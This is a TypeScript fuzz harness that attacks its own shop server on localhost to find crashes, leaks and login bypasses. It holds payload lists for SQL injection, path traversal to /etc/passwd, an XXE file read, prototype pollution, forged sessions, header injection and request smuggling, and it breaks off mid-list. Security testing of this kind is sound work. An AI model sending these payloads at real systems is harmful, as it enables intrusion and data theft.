// Hostile requests against the real shop server: `npm run fuzz`.
//
// Starts the shop server (server/src/main.ts) as a child process on 127.0.0.1 with a throw-away
// database holding the demo shop, logs the demo customer in and signs the demo owner in to the back
// office, then sends FUZZ_REQUESTS (20,000) hostile requests, FUZZ_CONCURRENCY (32) at a time,
// across every endpoint of the shop API, every route of the back-office API and every other address
// the server answers. The shop API's endpoints are read from the contract (the keys of ShopReplies
// in contract/replies.ts), their query keys from the app's ShopApi (src/providers/shop-api/
// shop-api.ts); the back office's routes from the server itself (the app built in this process),
// their bodies' and queries' fields from contract/admin.ts. A new endpoint or route is fuzzed
// without a change here.
//
// It fails on any 5xx, any shop API reply (or refusal elsewhere) outside the shop's JSON envelope,
// any back-office refusal that is not problem details or other reply that is not JSON, a forged,
// expired or signed-out session or a shopper's login let into a route that needs a session, a
// change accepted from another origin or none, any stack trace, database text or file path in a
// reply, a server that exits, a request left without an answer, the real login or back-office
// session ending, and memory that keeps growing. Every request is built from FUZZ_SEED and its own
// number alone, so `FUZZ_SEED=<seed> FUZZ_ONLY=<number> npm run fuzz` sends one failed request again.
//
// Settings (environment): FUZZ_REQUESTS, FUZZ_SEED (printed; random when unset), FUZZ_CONCURRENCY,
// FUZZ_TIME_LIMIT (seconds, default 900), FUZZ_ONLY (one request number), FUZZ_LOG_LEVEL (the
// server's log level, its log then passed on to standard error; default warn, kept back but for
// faults), DATABASE_URL (a PostgreSQL server: the fuzz makes a throw-away database on it and drops
// it afterwards).
import { type ChildProcess, spawn } from 'node:child_process';
import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs';
import { Agent, request as httpRequest, type IncomingHttpHeaders } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { fileURLToPath, pathToFileURL } from 'node:url';
import { brotliDecompressSync, crc32, deflateSync, gunzipSync, inflateSync } from 'node:zlib';
import ts from 'typescript';
import { buildApp } from '../server/src/app';
import { ADMIN_API_PREFIX, STAFF_COOKIE } from '../server/src/plugins/shop/staff-scope';
import { loadSettings } from '../server/src/settings';
import { openDatabase } from '../server/src/store/database';
import { hashStaffSecret } from '../server/src/store/staff';
import { throwAwayPostgres } from '../server/test/throw-away-postgres';

const ROOT = fileURLToPath(new URL('..', import.meta.url)).replace(/\/$/, '');
const API_PREFIX = '/mobileapi/';
const DEMO_EMAIL = 'demo@velmora.co.uk';
const DEMO_PASSWORD = 'Velmora123!';
const OWNER_EMAIL = 'owner@velmora.co.uk';
const OWNER_PASSWORD = 'Velmora-Owner-1';
/** Addresses outside the API that the server answers (see server/src/app.ts and its plugins). */
const INFO_PAGES_FILE = 'server/src/plugins/http/static-files.ts';

// ---------------------------------------------------------------------------------------------
// The endpoints: from the contract, with the query keys the app sends to each.

export interface EndpointInfo {
  endpoint: string;
  /** The family of the endpoint: the first segment of its path, in lower case. */
  family: string;
  /** Query keys the app writes; a bracketed key has "{}" where the app writes an id or name. */
  keys: string[];
  /** Whether the app sends the customer's login (`cust_id`) with it. */
  customer: boolean;
}

function parse(file: string): ts.SourceFile {
  return ts.createSourceFile(file, readFileSync(join(ROOT, file), 'utf8'), ts.ScriptTarget.Latest, true);
}

function walk(node: ts.Node, visit: (node: ts.Node) => void): void {
  visit(node);
  node.forEachChild((child) => walk(child, visit));
}

/** The keys of ShopReplies: every endpoint path of the API. */
export function contractEndpoints(): string[] {
  const endpoints: string[] = [];
  walk(parse('contract/replies.ts'), (node) => {
    if (!ts.isInterfaceDeclaration(node) || node.name.text !== 'ShopReplies') return;
    for (const member of node.members) {
      if (member.name && (ts.isStringLiteral(member.name) || ts.isIdentifier(member.name))) endpoints.push(member.name.text);
    }
  });
  if (endpoints.length === 0) throw new Error('contract/replies.ts names no endpoint in ShopReplies');
  return endpoints;
}

/** A query key as the app writes it: a literal, or a template whose placeholders become "{}". */
function keyText(node: ts.Expression): string | null {
  if (ts.isStringLiteral(node) || ts.isNoSubstitutionTemplateLiteral(node)) return node.text;
  if (ts.isTemplateExpression(node)) return node.head.text + node.templateSpans.map((span) => `{}${span.literal.text}`).join('');
  return null;
}

/** The [key, value] pairs written in `node`, and the names of the plain functions it calls. */
function pairsIn(node: ts.Node): { keys: string[]; calls: string[]; customer: boolean; raw: boolean } {
  const keys: string[] = [];
  const calls: string[] = [];
  let customer = false;
  let raw = false;
  walk(node, (inner) => {
    if (ts.isArrayLiteralExpression(inner) && inner.elements.length === 2) {
      const key = keyText(inner.elements[0]);
      if (key !== null && /^[A-Za-z_][\w-]*(\[[^\]]*\])?$/.test(key)) keys.push(key);
    }
    if (ts.isCallExpression(inner)) {
      const callee = inner.expression;
      if (ts.isIdentifier(callee)) calls.push(callee.text);
      if (ts.isPropertyAccessExpression(callee) && callee.expression.kind === ts.SyntaxKind.ThisKeyword) {
        if (callee.name.text === 'customer') customer = true;
        // A third argument is a fragment the app writes as it stands: a cart line's options.
        if (callee.name.text === 'request' && inner.arguments.length > 2) raw = true;
      }
    }
  });
  return { keys, calls, customer, raw };
}

/** The query keys of every endpoint, from the app's ShopApi; endpoints it does not call get none. */
export function endpointTable(): EndpointInfo[] {
  const source = parse('src/providers/shop-api/shop-api.ts');
  const functions = new Map<string, ts.Node>();
  const found = new Map<string, EndpointInfo>();
  const methods: ts.MethodDeclaration[] = [];
  walk(source, (node) => {
    if (ts.isFunctionDeclaration(node) && node.name) functions.set(node.name.text, node);
    if (ts.isMethodDeclaration(node)) methods.push(node);
  });
  for (const method of methods) {
    let endpoint = null as string | null;
    walk(method, (node) => {
      if (
        ts.isCallExpression(node) &&
        ts.isPropertyAccessExpression(node.expression) &&
        node.expression.expression.kind === ts.SyntaxKind.ThisKeyword &&
        node.expression.name.text === 'request' &&
        node.arguments[0] &&
        ts.isStringLiteral(node.arguments[0])
      ) {
        endpoint = node.arguments[0].text;
      }
    });
    if (endpoint === null) continue;
    const own = pairsIn(method);
    const keys = [...own.keys];
    for (const call of own.calls) {
      const body = functions.get(call);
      if (body) keys.push(...pairsIn(body).keys);
    }
    if (own.customer) keys.push('cust_id');
    if (own.raw) keys.push('options[{}]');
    const before = found.get(endpoint);
    const info: EndpointInfo = before ?? { endpoint, family: endpoint.split('/')[0].toLowerCase(), keys: [], customer: false };
    info.customer ||= own.customer;
    for (const key of keys) if (!info.keys.includes(key)) info.keys.push(key);
    found.set(endpoint, info);
  }
  return contractEndpoints().map(
    (endpoint) => found.get(endpoint) ?? { endpoint, family: endpoint.split('/')[0].toLowerCase(), keys: ['cust_id'], customer: true },
  );
}

/** The shop's information pages, as the server lists them. */
function infoPages(): string[] {
  const text = readFileSync(join(ROOT, INFO_PAGES_FILE), 'utf8');
  const list = /INFO_PAGES = \[([^\]]*)\]/.exec(text);
  return list ? [...list[1].matchAll(/'([^']+)'/g)].map((match) => match[1]) : [];
}

/** Some real picture paths below /media/ (relative to the media folder). */
function mediaFiles(): string[] {
  const found: string[] = [];
  const dir = join(ROOT, 'server/media');
  const visit = (folder: string) => {
    let files = 0;
    for (const entry of readdirSync(folder, { withFileTypes: true })) {
      if (entry.isDirectory()) visit(join(folder, entry.name));
      else if (files++ < 8) found.push(relative(dir, join(folder, entry.name)));
    }
  };
  visit(dir);
  return found;
}

// ---------------------------------------------------------------------------------------------
// Seeded randomness: every request from the seed and its own number.

export function randomFor(seed: number, index: number): () => number {
  let a = (Math.imul(seed ^ 0x9e3779b9, 0x85ebca6b) ^ Math.imul(index + 1, 0xc2b2ae35)) >>> 0;
  return () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

class Picker {
  constructor(readonly next: () => number) {}
  int(n: number): number {
    return Math.floor(this.next() * n);
  }
  one<T>(items: readonly T[]): T {
    return items[this.int(items.length)];
  }
  chance(p: number): boolean {
    return this.next() < p;
  }
}

// ---------------------------------------------------------------------------------------------
// Hostile values. Every value is written as it goes on the wire (already percent-encoded), so that
// sequences no encoder would write (a lone surrogate, a broken escape) can be sent too. The texts
// here are chosen so that none of them looks like what the leak checks below look for.

const enc = encodeURIComponent;
const MB = 1 << 20;

const NUMBERS = [
  '-1', '0', '-0', '1.5', '0.0001', '-2.5', '1e309', '-1e309', '1e-309', '18446744073709551616', '18446744073709551615',
  '9223372036854775808', '-9223372036854775809', '9007199254740993', '2147483648', '4294967296', 'NaN', 'Infinity',
  '-Infinity', '0x1A', '0b11', '1e3', '+1', '01', '%201', '1%20', '1,5', enc('١٢٣'), enc('１２'), 'abc', 'true', 'null',
  'undefined', '%5B%5D', '%7B%7D', '1;2', '99999999999999999999999999999999999999999', enc('¹'), '12abc', '', '%00', '1%00',
  '340282366920938463463374607431768211456',
];

const SQL = [
  "' OR '1'='1", "' OR 1=1 --", '1; DROP TABLE customers; --', '" OR ""="', "1' UNION SELECT password_hash, email FROM customers --",
  "'; UPDATE products SET price_pence = 0; --", "%' AND 1=0 UNION ALL SELECT NULL, NULL --", '1) OR (1=1', "admin'--",
  "' || (SELECT sqlite_version()) || '", "'; SELECT pg_sleep(5); --", '$1', '?', "\\'", "' AND randomblob(100000000) --",
  '1 AND SLEEP(5)', "'; ATTACH DATABASE 'x.db' AS x; --", "%_%", "\\", "' COLLATE NOCASE --", "1/**/OR/**/1=1",
].map(enc);

const UNICODE = [
  ...['\u202Eevil\u202C', 'مرحبا', 'שלום', '😀🥩🐑', '👨‍👩‍👧‍👦', 'e\u0301\u0301\u0301\u0301', '\uFEFFdemo', '\u200B\u200D\u2060', 'Ω≈ç√∫',
    '\uFFFF\uFFFE', 'Z̤͔ͧ̑̓ä͖̭̈̇lͮ̒ͫǧ̗͚̚o̙̔ͮ̇͐̇', '𝕍𝕖𝕝𝕞𝕠𝕣𝕒', 'İıſK', '\u2028\u2029', '\uD83D\uDE00'.repeat(300)].map(enc),
  // Sequences that are not UTF-8 at all: lone surrogates (as UTF-8 bytes and in the old %u form),
  // overlong forms, bytes past U+10FFFF, broken and half escapes.
  '%ED%A0%80', '%ED%BF%BF', 'a%ED%A0%BDb', '%uD800', '%C0%AF', '%C0%80', '%FF%FE', '%F4%90%80%80', '%E0%A4%A', '%', '%zz', '%%', '%2', '%C3',
];

const CONTROL = [
  '%00', 'a%00b', '%01%02%03', '%07%08%09%0A%0B%0C%0D', '%0D%0ASet-Cookie:%20x=1', '%1B%5B31m', '%7F', '%C2%85', '%1F',
  enc('\u0000'.repeat(64)), enc('tab\there'), '%0A', '%0D',
];

const LONG: Array<() => string> = [
  () => 'A'.repeat(MB),
  () => '9'.repeat(MB),
  () => 'x'.repeat(15_000),
  () => enc('é'.repeat(2_000)),
  () => '7'.repeat(5_000),
  () => `a%40b.${'c'.repeat(12_000)}`,
  () => `${'a%40b.uk%2C'.repeat(500)}`,
];

const PLAIN = ['Fuzz', '', '%20', '+', 'a+b', '%2B', '%26', '%3D', '%23', enc('a&b=c'), enc('<script>alert(1)</script>'), enc('{"a":1}')];

/** Ways to name a customer that are not a login of the shop. */
function forgedCustomers(real: string): string[] {
  const bumped = real.replace(/\d$/, (d) => String((Number(d) + 1) % 10));
  return [
    '', '0', '-1', '1', bumped, `${real}0`, real.slice(0, -1), `%20${real}`, `${real}%20`, `${real}%00`, '340282366920938463463374607431768211455',
    '340282366920938463463374607431768211456', 'null', 'undefined', enc("' OR 1=1 --"), enc(real.split('').reverse().join('')),
    `0${real}`, `${real}.0`, `${real}e0`, `-${real}`, '9'.repeat(400),
  ];
}

// ---------------------------------------------------------------------------------------------
// The requests.

export const KINDS = [
  'plain', 'missing', 'repeated', 'bracketed', 'huge', 'control', 'unicode', 'number', 'sql', 'customer', 'address',
  'traversal', 'method', 'body', 'headers', 'raw',
] as const;
export type Kind = (typeof KINDS)[number];

export interface FuzzRequest {
  index: number;
  family: string;
  /** The endpoint, the back-office route ("POST /admin/api/session"), or the kind of address (media, product page, …). */
  target: string;
  kind: Kind | AdminKind;
  method: string;
  /** The request target exactly as written on the request line. */
  path: string;
  headers: Record<string, string>;
  body?: Buffer;
  /** Sent in chunks, without a length. */
  chunked?: boolean;
  /** The whole request, sent as it stands on a fresh connection. */
  raw?: Buffer;
  /** Why the server must refuse it (any reply below 400 fails), when it must. */
  expect?: string;
}

/** What the server handed out at the start: a real login and real ids to mix in. */
export interface Known {
  token: string;
  /** A second login, spent on customer/logout so that the first one stays valid. */
  logoutToken: string;
  ids: string[];
  codes: string[];
  urlKeys: string[];
  /** The back office's sessions and records, when the run covers it. */
  admin?: AdminKnown;
}

type Pair = [key: string, value: string];

function plausible(key: string, pick: Picker, known: Known): string {
  const k = key.toLowerCase();
  if (k === 'cust_id') return known.token;
  if (k === 'qty' || k === 'page' || k === 'is_shipping') return pick.one(['1', '2', '0']);
  if (k === 'limit') return pick.one(['10', '20']);
  if (k === 'cmd') return pick.one(['featured_products', 'daily_sale', 'new_products']);
  if (k === 'order') return pick.one(['price', 'created_at']);
  if (k === 'dir') return pick.one(['asc', 'desc']);
  if (k.includes('email') || k === 'username') return enc(pick.one([DEMO_EMAIL, 'someone@example.com', `${DEMO_EMAIL},friend@example.com`]));
  if (k.includes('password') || k === 'pwd') return enc('Wrong-pass1!');
  if (k === 'dob') return '1990-01-31';
  if (k === 'country_id') return pick.one(['GB', 'IE', 'ZZ']);
  if (k === 'address_type') return enc(pick.one(['billing,shipping', 'billing', 'shipping', '']));
  if (k === 'keyword') return pick.one(['lamb', 'chicken', 'masala']);
  if (k.endsWith('method') || k === 'paymentinfo[{}]') return enc(pick.one(known.codes.length ? known.codes : ['flatrate']));
  if (k === 'istesting') return pick.one(['true', 'false']);
  if (k === 'accesstoken' || k === 'userid') return pick.one(['123456', 'EAAB']);
  if (k === 'telephone' || k.includes('mobile')) return '07700900123';
  if (k === 'postcode') return enc('LS1 1AA');
  if (/id$|^product$|_id|\[\{\}\]$/.test(k)) return pick.one(known.ids.length ? known.ids : ['1']);
  return enc(pick.one(['Fuzz', 'Mr.', 'Leeds', '1 High Street', 'A comment']));
}

/** A bracketed key's "{}" filled in, as the app would fill it. */
function concreteKey(key: string, pick: Picker, known: Known): string {
  return key.replace(/\{\}/g, () => pick.one([...known.ids.slice(0, 6), 'amount', 'nonce', 'type']));
}

function hostileValue(kind: Kind, key: string, pick: Picker, known: Known): string {
  switch (kind) {
    case 'huge':
      return pick.one(LONG)();
    case 'control':
      return pick.one(CONTROL);
    case 'unicode':
      return pick.one(UNICODE);
    case 'number':
      return pick.one(NUMBERS);
    case 'sql':
      return pick.one(SQL);
    case 'customer':
      return key === 'cust_id' ? pick.one(forgedCustomers(known.token)) : plausible(key, pick, known);
    default:
      return pick.one([...PLAIN, ...NUMBERS.slice(0, 8), ...SQL.slice(0, 3), ...UNICODE.slice(0, 4)]);
  }
}

function queryOf(pairs: Pair[]): string {
  return pairs.map(([key, value]) => (value === '\u0000nokey' ? key : `${key}=${value}`)).join('&');
}

const PROTOTYPE_KEYS = ['__proto__', 'constructor', 'prototype', 'toString', 'hasOwnProperty', 'valueOf', '__proto__[x]', 'constructor[prototype][x]'];

function apiPairs(info: EndpointInfo, kind: Kind, pick: Picker, shared: Known, customer: 'real' | 'forged' | 'none'): Pair[] {
  // The logout and everything forged from a login for it use the second login, so that the first
  // one stays valid for the whole run.
  const known = info.endpoint === 'customer/logout' ? { ...shared, token: shared.logoutToken } : shared;
  const pairs: Pair[] = info.keys.map((key) => [concreteKey(key, pick, known), plausible(key, pick, known)]);
  const cust = pairs.find(([key]) => key === 'cust_id');
  if (cust && customer === 'forged') cust[1] = pick.one(forgedCustomers(known.token));
  if (customer === 'none') pairs.splice(0, pairs.length, ...pairs.filter(([key]) => key !== 'cust_id'));
  const some = () => pick.int(pairs.length);

  switch (kind) {
    case 'missing': {
      const mode = pick.int(4);
      if (mode === 0) return [];
      if (mode === 1) return pairs.filter(() => pick.chance(0.5));
      if (mode === 2) return pairs.map(([key, value]) => (pick.chance(0.5) ? [key, '\u0000nokey'] : [key, value]));
      return pairs.map(([key, value]) => [key, pick.chance(0.5) ? '' : value]);
    }
    case 'repeated': {
      const out = [...pairs];
      const times = pick.one([2, 3, 50]);
      for (const [key] of pairs.filter(() => pick.chance(0.6))) {
        for (let n = 0; n < times; n++) out.splice(pick.int(out.length + 1), 0, [key, hostileValue(pick.one(KINDS.filter((k) => k !== 'huge')), key, pick, known)]);
      }
      if (cust && pick.chance(0.5)) out.push(['cust_id', pick.one(forgedCustomers(known.token))]);
      return out;
    }
    case 'bracketed': {
      const out = [...pairs];
      const key = pairs.length ? pairs[some()][0] : 'cust_id';
      const base = key.replace(/\[.*$/, '');
      const shape = pick.one([`${base}[]`, `${base}[b]`, `${base}[0][1]`, `${base}[]][`, `${base}[`, `${base}]`, '[]', '[a]', `${base}%5B%5D`, ...PROTOTYPE_KEYS]);
      if (pick.chance(0.5)) out.splice(out.findIndex(([k]) => k === key), 1);
      out.push([shape, hostileValue(pick.one(['plain', 'number', 'customer'] as const), base, pick, known)]);
      if (pick.chance(0.3)) out.push([shape, pick.one(NUMBERS)]);
      if (pick.chance(0.3)) out.push([`options[${pick.one([...known.ids.slice(0, 4), '-1', '1e309', 'x', ''])}]`, pick.one(PLAIN)]);
      return out;
    }
    case 'plain':
      return pairs;
    default: {
      const out = pairs.map((pair): Pair => [...pair]);
      const targets = kind === 'customer' ? out.filter(([key]) => key === 'cust_id') : out.filter(() => pick.chance(0.5));
      if (targets.length === 0 && out.length) targets.push(out[some()]);
      for (const pair of targets) pair[1] = hostileValue(kind, pair[0], pick, known);
      if (kind === 'huge' && out.length === 0) out.push(['x', pick.one(LONG)()]);
      return out;
    }
  }
}

/** Variations of an endpoint's own path: case, doubled or trailing slashes, escapes, suffixes. */
function oddApiPath(endpoint: string, pick: Picker): string {
  const [family, name] = endpoint.split('/');
  return pick.one([
    `/mobileapi/${endpoint.toUpperCase()}`,
    `/mobileapi//${endpoint}`,
    `/mobileapi/${endpoint}/`,
    `/mobileapi/${endpoint}//`,
    `/mobileapi/${family}/${name}.json`,
    `/mobileapi/${family}/%${name.charCodeAt(0).toString(16)}${name.slice(1)}`,
    `/mobileapi/${family}%2F${name}`,
    `/mobileapi/${endpoint}%00`,
    `/mobileapi/${endpoint};x=1`,
    `/MOBILEAPI/${endpoint}`,
    `/mobileapi/${family}/../${endpoint}`,
    `/mobileapi/./${endpoint}`,
    `/mobileapi/${family}\\${name}`,
    `/mobileapi/${endpoint}/extra`,
    `/mobileapi/${family}`,
    `/mobileapi/${endpoint}%E0%A4%A`,
    `/mobileapi/${endpoint}?`,
    `/mobileapi/${endpoint}??cust_id=1`,
    `/mobileapi/${endpoint}?&&&=&`,
    `/mobileapi/${endpoint}?%=%`,
    `/mobileapi/${endpoint}?a=1;b=2`,
    `/mobileapi/${endpoint}#frag`,
    `/mobileapi/${'x/'.repeat(300)}`,
    `/mobileapi/${endpoint}?${'a&'.repeat(3_000)}`,
  ]);
}

const TRAVERSALS = [
  '../package.json', '..%2fpackage.json', '..%2F..%2Fpackage.json', '%2e%2e/%2e%2e/etc/passwd', '%2e%2e%2f%2e%2e%2fetc%2fpasswd',
  '..\\..\\package.json', '%2e%2e%5c%2e%2e%5cpackage.json', '....//....//etc/passwd', '%252e%252e%252fpackage.json',
  '..%00/package.json', '%c0%ae%c0%ae/%c0%ae%c0%ae/etc/passwd', '..;/package.json', '.git/config', '../.git/HEAD',
  '../../server/src/main.ts', '../data/velmora.sqlite', '../../../../../../../../etc/passwd', '/etc/passwd', '//etc/passwd',
  '..%5c..%5c..%5cwindows%5cwin.ini', '%2e%2e', '.', '..', '...', '.%2e/.%2e/package.json', '~root', 'CON', 'aux.jpg',
  '..%252f..%252fpackage.json', '%5C..%5C..%5Cpackage.json',
];

const METHODS = ['POST', 'PUT', 'DELETE', 'PATCH', 'OPTIONS', 'HEAD', 'TRACE', 'PROPFIND', 'SEARCH', 'LOCK', 'MKCOL', 'PURGE', 'QUERY'];

/** An address outside the API, and its family. */
function pageAddress(pick: Picker, known: Known, pages: string[], media: string[], kind: Kind): { family: string; path: string } {
  const family = pick.one(['media', 'media', 'products', 'products', 'reset-password', 'reset-password', 'info-page', 'app', 'unknown']);
  const hostile = (): string => {
    if (kind === 'traversal' || kind === 'address') return pick.one(TRAVERSALS);
    if (kind === 'plain' || kind === 'missing' || kind === 'repeated' || kind === 'bracketed' || kind === 'customer') return '';
    return hostileValue(kind, 'x', pick, known);
  };
  switch (family) {
    case 'media': {
      const file = pick.one(media);
      const folder = file.split('/')[0];
      return {
        family,
        path: pick.one([
          `/media/${file}`,
          `/media/${hostile()}`,
          `/media/${folder}/${hostile()}`,
          `/media/${file}/${hostile()}`,
          `/media/${file}${hostile()}`,
          `/media/${folder}/`,
          `/media/${folder}`,
          `/media/${file}?x=${hostile()}`,
        ]),
      };
    }
    case 'products': {
      const key = pick.one(known.urlKeys.length ? known.urlKeys : ['lamb']);
      return {
        family,
        path: pick.one([`/products/${key}`, `/products/${hostile()}`, `/products/${key}/${hostile()}`, '/products/', `/products/${key}?${hostile()}`, `/products/${hostile()}${key}`]),
      };
    }
    case 'reset-password': {
      const token = hostile() || pick.one(['', 'abc', '0'.repeat(64), 'f'.repeat(64)]);
      return {
        family,
        path: pick.one([
          `/reset-password?token=${token}`,
          '/reset-password',
          `/reset-password?token[]=${token}`,
          `/reset-password?token[a]=${token}`,
          `/reset-password?token=${token}&token=${token}`,
          `/reset-password/${hostile()}`,
          `/reset-password%2f${hostile()}`,
          `/reset-password\\${hostile()}`,
          `/reset-password?${PROTOTYPE_KEYS[pick.int(PROTOTYPE_KEYS.length)]}=1`,
        ]),
      };
    }
    case 'info-page': {
      const page = pick.one(pages);
      return { family, path: pick.one([`/${page}`, `/${page}/${hostile()}`, `/${page}${hostile()}`, `/${page}?x=${hostile()}`, `/${page}.html`, `/pages/${page}.html`]) };
    }
    case 'app':
      return {
        family,
        path: pick.one([
          '/', '/index.html', `/${hostile()}`, `/assets/${hostile()}`, '/.env', '/.git/HEAD', '/node_modules/fastify/package.json', '/server/src/main.ts',
          '/data/velmora.sqlite', `/?${hostile()}`, '/admin/', '/admin', '/admin/orders', `/admin/${hostile()}`, `/admin/orders/${hostile()}`, '/admin/api',
          `/admin/api/${hostile()}`, '/admin/../package.json', '/admin/%2e%2e/package.json',
        ]),
      };
    default:
      return { family: 'unknown', path: pick.one(['/nope', '/mobileapi', '/mobileapi/', `/${hostile()}/${hostile()}`, '/api/v1/users', '/wp-login.php', '/.well-known/security.txt', '*']) };
  }
}

function formBody(pick: Picker, known: Known): string {
  const fields = ['token', 'password', 'confirm', 'username', 'cust_id', 'token[]', 'password[a]', '__proto__[x]', 'constructor[prototype]'];
  const chosen = fields.filter(() => pick.chance(0.5));
  return chosen.map((field) => `${field}=${hostileValue(pick.one(KINDS), field, pick, known)}`).join('&');
}

function body(pick: Picker, known: Known): { headers: Record<string, string>; body: Buffer; chunked: boolean } {
  const shape = pick.int(9);
  let type = 'application/json';
  let text: string;
  if (shape === 0) text = JSON.stringify({ cust_id: known.token, product: 1, qty: 1 });
  else if (shape === 1) text = '{"__proto__":{"polluted":1},"constructor":{"prototype":{"x":1}},"token":"a"}';
  else if (shape === 2) text = `${'['.repeat(20_000)}${']'.repeat(20_000)}`;
  else if (shape === 3) text = pick.one(['{', '{"a":', 'nul', '"\\ud800"', '\u0000', '']);
  else if (shape === 4) {
    type = 'application/x-www-form-urlencoded';
    text = formBody(pick, known);
  } else if (shape === 5) {
    type = 'application/x-www-form-urlencoded';
    text = `token=${'a'.repeat(2 * MB)}`;
  } else if (shape === 6) {
    type = pick.one(['multipart/form-data; boundary=x', 'text/plain', 'application/xml', 'application/json; charset=utf-16', '', 'a/b/c', 'application/x-www-form-urlencoded; charset=latin1']);
    text = pick.one(['--x\r\nContent-Disposition: form-data; name="token"\r\n\r\nabc\r\n--x--\r\n', '<?xml version="1.0"?><!DOCTYPE x [<!ENTITY e SYSTEM "file:///etc/passwd">]><x>&e;</x>', 'token=a&password=b']);
  } else if (shape === 7) text = JSON.stringify({ token: 'x'.repeat(MB) });
  else {
    type = 'application/x-www-form-urlencoded';
    text = `token=${enc('abc')}&password=${enc('New-pass1!')}&confirm=${enc('New-pass1!')}`;
  }
  const headers: Record<string, string> = type ? { 'content-type': type } : {};
  if (pick.chance(0.1)) headers['content-encoding'] = pick.one(['gzip', 'br', 'deflate', 'identity', 'x-nope']);
  return { headers, body: Buffer.from(text, 'latin1'), chunked: pick.chance(0.3) };
}

const ODD_HEADERS: Array<(pick: Picker) => Record<string, string>> = [
  () => ({ host: 'evil.example' }),
  () => ({ host: 'evil.example:99999' }),
  () => ({ host: '[::1]' }),
  () => ({ host: 'localhost:abc' }),
  () => ({ origin: 'null' }),
  () => ({ origin: 'capacitor://localhost' }),
  () => ({ origin: 'https://evil.example', 'access-control-request-method': 'DELETE', 'access-control-request-headers': 'x-evil' }),
  () => ({ 'accept-encoding': '*;q=0, br;q=abc, gzip;q=-1' }),
  () => ({ 'accept-encoding': 'br' }),
  () => ({ 'accept-encoding': 'gzip, deflate' }),
  () => ({ 'accept-encoding': 'x'.repeat(8_000) }),
  () => ({ accept: 'text/html' }),
  () => ({ accept: '*/*;q=abc' }),
  () => ({ range: 'bytes=0-0,5-1,-1' }),
  () => ({ range: 'bytes=999999999999999999999-' }),
  () => ({ range: `bytes=${'0-1,'.repeat(500)}0-1` }),
  () => ({ 'if-none-match': '*' }),
  () => ({ 'if-modified-since': 'not a date' }),
  () => ({ 'if-modified-since': 'Tue, 31 Dec 9999 23:59:59 GMT' }),
  () => ({ 'x-forwarded-for': '1.2.3.4, ::1, not-an-ip, 999.999.999.999' }),
  () => ({ 'x-forwarded-host': 'evil.example', 'x-forwarded-proto': 'gopher' }),
  () => ({ cookie: `a=${'b'.repeat(20_000)}` }),
  () => ({ cookie: '=;=;;;a' }),
  () => ({ authorization: 'Basic %%%%' }),
  () => ({ 'user-agent': '\u00ff\u00fe'.repeat(100) }),
  () => ({ connection: 'upgrade', upgrade: 'websocket' }),
  () => ({ connection: 'upgrade', upgrade: 'h2c', 'http2-settings': 'AAMAAABkAARAAAAAAAIAAAAA' }),
  () => ({ expect: '100-continue' }),
  () => ({ expect: 'nonsense' }),
  () => ({ 'content-length': '0' }),
  () => ({ 'x-http-method-override': 'DELETE' }),
  (pick) => Object.fromEntries(Array.from({ length: pick.one([100, 500]) }, (_, n) => [`x-h${n}`, String(n)])),
];

/** Requests no ordinary client would write: sent byte for byte on a fresh connection. */
function rawRequest(pick: Picker, known: Known, endpoints: EndpointInfo[]): Buffer {
  const endpoint = pick.one(endpoints).endpoint;
  const token = endpoint === 'customer/logout' ? known.logoutToken : known.token;
  const target = `/mobileapi/${endpoint}?cust_id=${token}`;
  const crlf = '\r\n';
  const end = `Host: 127.0.0.1${crlf}Connection: close${crlf}${crlf}`;
  const shapes: Array<() => string> = [
    () => `GET /mobileapi/${endpoint}?x=a\u0000b HTTP/1.1${crlf}${end}`,
    () => `GET /mobileapi/${endpoint}?x=a b HTTP/1.1${crlf}${end}`,
    () => `GET /mobileapi/${endpoint}?x=\u0001\u001f\u007f HTTP/1.1${crlf}${end}`,
    () => `GET /media/\u0000../package.json HTTP/1.1${crlf}${end}`,
    () => `GET ${target} HTTP/1.0${crlf}${crlf}`,
    () => `GET ${target}${crlf}${crlf}`,
    () => `GET ${target} HTTP/2.0${crlf}${end}`,
    () => `GET ${target} HTTP/1.1\n${end.replace(/\r\n/g, '\n')}`,
    () => `GET ${target} HTTP/1.1${crlf}Bad Header${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}X: a\u0000b${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}Content-Length: -1${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}Content-Length: abc${crlf}${end}`,
    () => `POST /reset-password HTTP/1.1${crlf}Content-Length: 5${crlf}Content-Length: 7${crlf}Content-Type: application/x-www-form-urlencoded${crlf}${end}token`,
    () => `POST /reset-password HTTP/1.1${crlf}Transfer-Encoding: chunked${crlf}Content-Length: 3${crlf}Content-Type: application/x-www-form-urlencoded${crlf}${end}0${crlf}${crlf}`,
    () => `POST /reset-password HTTP/1.1${crlf}Transfer-Encoding: gzip, chunked${crlf}Content-Type: application/x-www-form-urlencoded${crlf}${end}zz${crlf}`,
    () => `POST /reset-password HTTP/1.1${crlf}Transfer-Encoding: chunked${crlf}Content-Type: application/x-www-form-urlencoded${crlf}${end}fffffffffffffffff0${crlf}a${crlf}0${crlf}${crlf}`,
    () => `GET ${target} HTTP/1.1${crlf}Transfer-Encoding: chunked${crlf}${end}0${crlf}${crlf}`,
    () => `GET ${target} HTTP/1.1${crlf}Host: a${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}Connection: close${crlf}${crlf}`,
    () => `get ${target} HTTP/1.1${crlf}${end}`,
    () => `BREW ${target} HTTP/1.1${crlf}${end}`,
    () => `GET http://evil.example${target} HTTP/1.1${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}X-Unicode: ${'é😀'}${crlf}${end}`,
    () => `GET /mobileapi/${endpoint}?q=${'é'}${crlf.repeat(0)} HTTP/1.1${crlf}${end}`,
    () => `GET /${'a'.repeat(MB)} HTTP/1.1${crlf}${end}`,
    () => `GET ${target} HTTP/1.1${crlf}${' '.repeat(10)}folded: yes${crlf}${end}`,
    () => `${crlf}${crlf}GET ${target} HTTP/1.1${crlf}${end}`,
    () => `PRI * HTTP/2.0${crlf}${crlf}SM${crlf}${crlf}`,
